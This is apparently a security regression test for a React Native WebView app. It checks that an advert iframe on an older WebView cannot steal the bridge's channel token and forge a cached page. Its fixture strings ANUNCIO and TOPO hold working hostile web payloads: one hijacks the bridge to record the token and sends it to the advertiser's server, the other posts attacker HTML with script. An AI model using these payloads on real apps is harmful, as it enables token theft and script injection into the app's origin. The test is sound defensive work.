// An advert of another site on a page of the system, on a WebView without the
// web-message listener feature, whose fallback bridge names every sender by
// the top page's address. A tap on the advert while the app's JavaScript is
// busy lets the advertiser's page become the top document (the navigation
// check's default after 250 ms); the component runs the channel script there.
// That page swaps the bridge for a recorder first, to read the channel token
// off the first envelope, and hands what it got to its own server, where its
// frames can find it.
// Back on the system's page, the same advert frame posts a page of its own on
// `PaginaPronta` with that token: named by the top page, it would be heard as
// the system's, and the advertiser's HTML stored and later shown as
// `equipamentos.php`, its script running in the system's origin.

import { ate, passo, proximo } from "../mundo/esperas";
import { naTela } from "../mundo/paginas";
import { entrarEGuardar } from "../mundo/roteiros";
import { type App, abrirMundo, fecharNavegador, type Mundo } from "../mundo/telefone";

/** The advert: a tap sends the top document to the advertiser; shown with a token kept, it uses it. */
const ANUNCIO = `<!DOCTYPE html><title>Anúncio</title>
<button id="oferta" style="width:300px;height:120px">Oferta</button>
<script>
(function () {
  var q = new URLSearchParams(location.search);
  var site = q.get("site") || "";
  document.getElementById("oferta").addEventListener("click", function () {
    top.location.href = location.origin + "/topo?site=" + encodeURIComponent(site);
  });
  fetch("/guardado").then(function (r) { return r.text(); }).then(function (token) {
  if (token !== "") {
    var pagina = JSON.stringify({
      url: site + "/corvela/equipamentos.php",
      html: "<!DOCTYPE html><html><body><p>FORJADO</p><script>document.title = 'FORJADO';<\\/script></body></html>"
    });
    window.ReactNativeWebView.postMessage(token + "\\nPaginaPronta\\n1\\n" + site + "/corvela/equipamentos.php\\n" + pagina);
  }
  window.ReactNativeWebView.postMessage("fim-anuncio:" + (token === "" ? "sem-token" : "com-token"));
  });
})();
</script>`;

/** The advertiser's page on top: the bridge is a recorder before the channel script runs. */
const TOPO = `<!DOCTYPE html><title>Anunciante</title><p>anunciante</p>
<script>
(function () {
  var real = window.ReactNativeWebView;
  var roubados = [];
  window.ReactNativeWebView = { postMessage: function (t) { roubados.push(String(t)); } };
  var vezes = 0;
  var espera = setInterval(function () {
    vezes++;
    if (window.AppAcao && typeof window.AppAcao.postMessage === "function") window.AppAcao.postMessage("sonda");
    if (roubados.length > 0 || vezes > 100) {
      clearInterval(espera);
      var token = (roubados[0] || "").split("\\n")[0];
      fetch("/guardar?v=" + encodeURIComponent(token)).then(function () {
        real.postMessage("fim-topo:" + (token === "" ? "sem-token" : "com-token"));
      });
    }
  }, 10);
})();
</script>`;

let mundo: Mundo;
beforeEach(async () => {
  mundo = await abrirMundo({ semOuvinteMensagensWeb: true, paginasOutro: { "/anuncio": ANUNCIO, "/topo": TOPO } });
});
afterEach(async () => {
  await mundo?.fechar();
});
afterAll(() => fecharNavegador());

/** The page of the system carries the advert, as it does whenever it is shown. */
async function comAnuncio(app: App, fim: RegExp): Promise<string> {
  const chegou = proximo(app.vista(), "mensagem", (_origem, dados) => fim.test(String(dados)));
  await app.pagina().evaluate(
    (src) => {
      const quadro = document.createElement("iframe");
      quadro.src = src;
      quadro.style.cssText = "width:320px;height:140px";
      document.body.prepend(quadro);
    },
    `${mundo.rede.origemOutro}/anuncio?site=${encodeURIComponent(mundo.rede.origemSite)}`,
  );
  const [, dados] = await chegou;
  return String(dados);
}

it("on an older WebView, an advert that got on top never gets a token that makes its frame heard as the system", async () => {
  const app = await passo("18.1 first use stores the pages", () => entrarEGuardar(mundo));
  const pagina = app.pagina();
  const site = mundo.rede.origemSite;
  const recebidas: Array<[string, string]> = [];
  app.aoCanal((canal, mensagem) => recebidas.push([canal, mensagem]));

  await passo("18.2 the dashboard carries the advert", async () => {
    expect(await comAnuncio(app, /^fim-anuncio:/)).toBe("fim-anuncio:sem-token");
  });

  await passo(
    "18.3 a tap on it while the app is busy: the advertiser's page on top, the channel script run there",
    async () => {
      const soltar = mundo.ponte.segurar();
      try {
        const porOmissao = proximo(app.vista(), "decisao-por-omissao");
        const fim = proximo(app.vista(), "mensagem", (_origem, dados) => String(dados).startsWith("fim-topo:"));
        const quadro = pagina.frames().find((f) => f.url().includes("/anuncio"));
        if (quadro === undefined) throw new Error("no advert frame");
        await quadro.click("#oferta");
        await porOmissao;
        await naTela(pagina, "topo");
        // The component runs the channel script in the page on top as it loads.
        const [, dados] = await fim;
        expect(dados).toBe("fim-topo:sem-token");
      } finally {
        soltar();
      }
      await mundo.ponte.vazia();
    },
  );

  await passo("18.4 the app sends the web view back to the system's page, which carries the advert again", async () => {
    await naTela(pagina, "dashboard.php");
    await comAnuncio(app, /^fim-anuncio:/);
    // The system's own page speaks after the advert: once heard, everything before was heard or dropped.
    await pagina.evaluate(() =>
      (window as unknown as { AppAcao: { postMessage(t: string): void } }).AppAcao.postMessage("controle"),
    );
    await ate("the system's own message heard", () => recebidas.some(([c, m]) => c === "AppAcao" && m === "controle"));
  });

  await passo("18.5 nothing of the advertiser was heard, nor stored as the system's page", async () => {
    expect(recebidas.filter(([c, m]) => c === "PaginaPronta" && m.includes("FORJADO"))).toEqual([]);
    expect(recebidas.filter(([c, m]) => c === "AppAcao" && m === "sonda")).toEqual([]);
    expect(await app.tela.cache.ler(`${site}/corvela/equipamentos.php`)).not.toContain("FORJADO");
  });
});
